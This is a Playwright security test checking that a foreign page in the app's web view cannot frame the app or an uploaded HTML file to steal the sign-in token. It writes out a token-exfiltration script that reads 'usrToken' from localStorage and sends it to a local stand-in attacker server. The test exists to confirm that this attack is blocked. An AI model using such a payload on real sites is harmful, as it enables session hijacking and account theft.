// A foreign page shown in a web view must not reach the app: neither by nesting a page of the app's
// origin (an uploaded file, or the app itself) nor by an upload opened directly.
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { expect, test } from './support/fixtures'
import { seed } from '../../fake-service/state'

const TOKEN = seed.registered.token

/** Puts an HTML file into the object storage as any signed-in technician could, and returns its key. */
async function uploadPage(request: import('@playwright/test').APIRequestContext, html: string): Promise<string> {
  const policy = await request.post('/cos/postPolicy', { headers: { token: TOKEN }, form: { ext: 'html' } })
  const p = (await policy.json()).data
  const up = await request.post('/__cos', {
    multipart: {
      key: p.cosKey,
      policy: p.policy,
      'q-sign-algorithm': p.qSignAlgorithm,
      'q-ak': p.qAk,
      'q-key-time': p.qKeyTime,
      'q-signature': p.qSignature,
      'x-cos-security-token': p.securityToken ?? '',
      file: { name: 'page.html', mimeType: 'text/html', buffer: Buffer.from(html) },
    },
  })
  expect(up.status()).toBeLessThan(300)
  return p.cosKey
}

test('a foreign web page cannot nest the app or an upload to read the sign-in token', async ({ page, app, baseURL }) => {
  const leaks: string[] = []
  // what the browser starts toward the foreign site's leak address, seen as it is started
  const asked: string[] = []
  page.on('request', (r) => {
    if (r.url().includes('/leak')) asked.push(r.url())
  })
  const steal = (origin: string) =>
    `<script>try{fetch('${origin}/leak?t='+encodeURIComponent(top.localStorage.getItem('usrToken')))}catch(e){fetch('${origin}/leak?blocked')}</script>`
  // The foreign site: another origin on this machine, a server of its own.
  let key = ''
  const site: Server = createServer((req, res) => {
    if (req.url?.startsWith('/leak')) {
      leaks.push(req.url)
      res.writeHead(204, { 'access-control-allow-origin': '*' }).end()
      return
    }
    res.writeHead(200, { 'content-type': 'text/html' }).end(`<!doctype html><p id="foreign">foreign page</p>
      <iframe src="${baseURL}/__cos/${key}"></iframe>
      <iframe src="${baseURL}/"></iframe>`)
  })
  await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve))
  const FOREIGN = `http://127.0.0.1:${(site.address() as AddressInfo).port}`
  key = await uploadPage(page.request, `<!doctype html>${steal(FOREIGN)}`)

  await app.open()
  // the start page routes on first, so its late switch to the home tab cannot close the web view
  await app.startDone()
  await page.evaluate((t) => localStorage.setItem('usrToken', JSON.stringify(t)), TOKEN)
  await app.reLaunch(`/pages/webView/webView?weburl=${encodeURIComponent(`${FOREIGN}/nest.html`)}`)
  const foreign = page.frameLocator('.web-frame-view')
  await expect(foreign.locator('#foreign')).toHaveText('foreign page')

  // Both nested frames have loaded what they were given.
  const nested = () => page.frames().filter((f) => f.parentFrame()?.url().startsWith(FOREIGN))
  await expect.poll(() => nested().length).toBe(2)
  for (const frame of nested()) await frame.waitForLoadState('load')
  // a script of either frame would have run before its load, and started its request then
  expect(asked).toEqual([])
  // The app refuses to be drawn inside the foreign page, and the upload is not served as a page,
  // so no script of the app's origin ran under the foreign page.
  for (const frame of nested()) expect(await frame.locator('#app').count()).toBe(0)
  expect(leaks).toEqual([])

  // Opened directly, the upload is refused too.
  const direct = await page.goto(`${baseURL}/__cos/${key}`)
  expect(direct?.status()).toBe(403)
  expect(asked).toEqual([])
  expect(leaks).toEqual([])
  site.close()
})
